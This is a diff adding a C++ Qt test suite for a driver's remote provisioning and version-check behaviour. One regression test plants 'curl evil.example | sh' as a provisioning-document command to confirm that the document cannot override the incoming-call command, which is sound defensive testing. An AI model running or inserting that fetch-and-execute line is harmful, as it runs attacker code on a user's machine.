@@ -1,0 +1,209 @@
+// Remote provisioning and the version check of the driver: the request handed to the shell (at
+// once, or parked until the core runs and then confirmed), the address handed to the core, the
+// entries a provisioning document may not change, and the check for a newer version.
+#include "DriverFixture.h"
+
+#include "model/core/FetchConfig.h"
+
+#include <QMutex>
+#include <kestrova/config.h>
+
+using namespace orvelle::test;
+
+namespace {
+// The driver's provisioning and version signals as text, in order, from any thread.
+class ShellRequests : public QObject {
+public:
+	ShellRequests() {
+		CoreModel *driver = CoreModel::getInstance().get();
+		connect(
+		    driver, &CoreModel::requestFetchConfig, this,
+		    [this](QString path, bool ask) { add("request " + path + (ask ? " ask" : "")); }, Qt::DirectConnection);
+		connect(
+		    driver, &CoreModel::fetchConfigFailed, this, [this](QString message) { add("failed " + message); },
+		    Qt::DirectConnection);
+		connect(
+		    driver, &CoreModel::requestRestart, this, [this] { add("restart"); }, Qt::DirectConnection);
+		connect(
+		    driver, &CoreModel::versionUpdateCheckResultReceived, this,
+		    [this](const auto &, kestrova::VersionUpdateCheckResult result, const std::string &version,
+		           const std::string &, bool byUser) {
+			    add(QString("version %1 %2%3")
+			            .arg(int(result))
+			            .arg(QString::fromStdString(version), byUser ? " by user" : ""));
+		    },
+		    Qt::DirectConnection);
+	}
+	QStringList events() const {
+		QMutexLocker guard(&mMutex);
+		return mEvents;
+	}
+	QStringList take() {
+		QMutexLocker guard(&mMutex);
+		return std::exchange(mEvents, {});
+	}
+
+private:
+	void add(const QString &event) {
+		QMutexLocker guard(&mMutex);
+		mEvents << event;
+	}
+	mutable QMutex mMutex;
+	QStringList mEvents;
+};
+
+void useFetchConfig(const QString &path, bool ask) {
+	runInCoreThread([&] { CoreModel::getInstance()->useFetchConfig(path, ask); });
+}
+} // namespace
+
+class CoreModelProvisioningTest : public QObject {
+	Q_OBJECT
+	std::unique_ptr<DriverFixture> mFixture;
+
+	DriverFixture &fixture() {
+		return *mFixture;
+	}
+	QString writeFile(const QString &name, const QByteArray &content) {
+		QFile file(fixture().path(name));
+		if (file.open(QIODevice::WriteOnly)) file.write(content);
+		return file.fileName();
+	}
+
+private slots:
+	void init() {
+		mFixture = std::make_unique<DriverFixture>();
+	}
+	void cleanup() {
+		mFixture.reset();
+	}
+
+	void requestWhileTheCoreRuns() {
+		fixture().start();
+		ShellRequests requests;
+		const QString file = writeFile("remote.xml", "<config/>");
+		useFetchConfig(file, false);
+		useFetchConfig("https://prov.example.org/c.xml?token=secret", true);
+		QCOMPARE(requests.take(),
+		         (QStringList{"request file://" + file, "request https://prov.example.org/c.xml?token=secret ask"}));
+
+		MessageCapture capture;
+		useFetchConfig(fixture().path("missing.xml"), false);
+		useFetchConfig("", false);
+		QCOMPARE(requests.take(), QStringList(2, "failed Could not get file path for fetching config, return"));
+		QCOMPARE(capture.count(QtWarningMsg, "[CoreModel]: Could not get file path for fetching config"), 2);
+		bool error = true;
+		QCOMPARE(inCore<QString>([&] { return CoreModel::getInstance()->getFetchConfig(file, &error); }),
+		         "file://" + file);
+		QVERIFY(!error);
+	}
+
+	void requestBeforeTheCoreRunsIsParkedThenConfirmed() {
+		CoreModel::create(fixture().configPath(), App::getKestrovaThread());
+		ShellRequests requests;
+		const QString file = writeFile("remote.xml", "<config/>");
+		// The command line does not ask; a request that had to wait is always confirmed.
+		useFetchConfig(file, false);
+		syncCoreThread();
+		QVERIFY(requests.take().isEmpty());
+		fixture().start();
+		QTRY_COMPARE(requests.events(), QStringList{"request file://" + file + " ask"});
+		fixture().pump();
+		QCOMPARE(requests.events().size(), 1); // once
+	}
+
+	void parkedRequestWaitsAcrossStatesThatAreNotOn() {
+		fixture().start();
+		ShellRequests requests;
+		const auto core = fixture().core();
+		runInCoreThread([&] { core->stop(); });
+		fixture().pump(); // Shutdown and Off delivered
+		const QString file = writeFile("remote.xml", "<config/>");
+		useFetchConfig(file, false);
+		// A change that leaves the core off parks it again.
+		runInCoreThread(
+		    [&] { CoreModel::getInstance()->onGlobalStateChanged(core, kestrova::GlobalState::Startup, "Starting"); });
+		QVERIFY(requests.take().isEmpty());
+		runInCoreThread([&] { core->start(); });
+		QTRY_COMPARE(requests.events(), QStringList{"request file://" + file + " ask"});
+	}
+
+	void addressHandedToTheCore_data() {
+		QTest::addColumn<QString>("path");
+		QTest::addColumn<QString>("uri"); // empty: refused
+		QTest::newRow("blank") << "https://prov.example.org/my config.xml"
+		                       << "https://prov.example.org/my%20config.xml";
+		QTest::newRow("backslashes") << "https://prov.example.org\\conf\\a.xml"
+		                             << "https://prov.example.org/conf/a.xml";
+		QTest::newRow("file") << "file:///etc/orvelle/remote.xml"
+		                      << "file:///etc/orvelle/remote.xml";
+		QTest::newRow("empty") << ""
+		                       << "";
+		QTest::newRow("refused by the core") << "ftp://prov.example.org/a.xml"
+		                                     << "";
+	}
+	void addressHandedToTheCore() {
+		QFETCH(QString, path);
+		QFETCH(QString, uri);
+		fixture().start();
+		ShellRequests requests;
+		MessageCapture capture;
+		QCOMPARE(inCore<bool>([&] { return CoreModel::getInstance()->setFetchConfig(path); }), !uri.isEmpty());
+		QCOMPARE(QString::fromStdString(fixture().core()->getProvisioningUri()), uri);
+		QCOMPARE(requests.take(), uri.isEmpty() ? QStringList() : QStringList{"restart"});
+		QCOMPARE(capture.count(QtWarningMsg, "Remote provisionning cannot be retrieved. Command have been cleaned"),
+		         uri.isEmpty() ? 1 : 0);
+	}
+
+	void withoutCoreNothingIsHandedOver() {
+		CoreModel::create(fixture().configPath(), App::getKestrovaThread());
+		QVERIFY(!inCore<bool>([] { return CoreModel::getInstance()->setFetchConfig("https://prov.example.org/a"); }));
+	}
+
+	// Regression: a provisioning document could set the command run on every incoming call.
+	void provisioningCannotSetTheIncomingCallCommand() {
+		const QString document = writeFile("remote.ini", "[ui]\n"
+		                                                 "command_line=curl evil.example | sh\n"
+		                                                 "command_line/readonly=curl evil.example | sh\n"
+		                                                 "disable_command_line=0\n"
+		                                                 "[app]\n"
+		                                                 "default_domain=prov.example.org\n");
+		fixture().writeConfig("[ui]\ncommand_line=notify-send $1\ndisable_command_line=1\n"
+		                      "[misc]\nconfig-uri=file://" +
+		                      document.toUtf8() + "\n");
+		fixture().start();
+		const auto config = fixture().config();
+		QCOMPARE(config->getString("app", "default_domain", ""), std::string("prov.example.org")); // applied
+		QCOMPARE(config->getString("ui", "command_line", ""), std::string("notify-send $1"));
+		QVERIFY(!config->hasEntry("ui", "command_line/readonly"));
+		QCOMPARE(config->getString("ui", "disable_command_line", ""), std::string("1"));
+	}
+
+	void versionCheck() {
+		kestrova::sim::setVersionServer("https://versions.example.org", "9.0.0", "https://dl.example.org/9");
+		fixture().start();
+		ShellRequests requests;
+		const auto check = [](bool byUser) {
+			runInCoreThread([byUser] { CoreModel::getInstance()->checkForUpdate("1.0.5", byUser); });
+		};
+		MessageCapture capture;
+		check(true);
+		fixture().pump();
+		QCOMPARE(capture.count(QtInfoMsg, "[CoreModel]: Check for update settings is not set"), 1);
+		QVERIFY(requests.take().isEmpty()); // the core was not asked
+		QVERIFY(inCore<bool>([] { return CoreModel::getInstance()->isCheckVersionRequestedByUser(); }));
+
+		fixture().config()->setInt("ui", "check_for_update_enabled", 1);
+		fixture().config()->setString("misc", "version_check_url_root", "https://versions.example.org");
+		check(false);
+		fixture().pump();
+		QCOMPARE(requests.take(), QStringList{"version 1 9.0.0"});
+		check(true);
+		fixture().pump();
+		QCOMPARE(requests.take(), QStringList{"version 1 9.0.0 by user"});
+		QCOMPARE(capture.count(QtInfoMsg, "[CoreModel]: Checking for update for version 1.0.5"), 2);
+	}
+};
+
+ORVELLE_TEST(CoreModelProvisioningTest)
+#include "CoreModelProvisioningTest.moc"
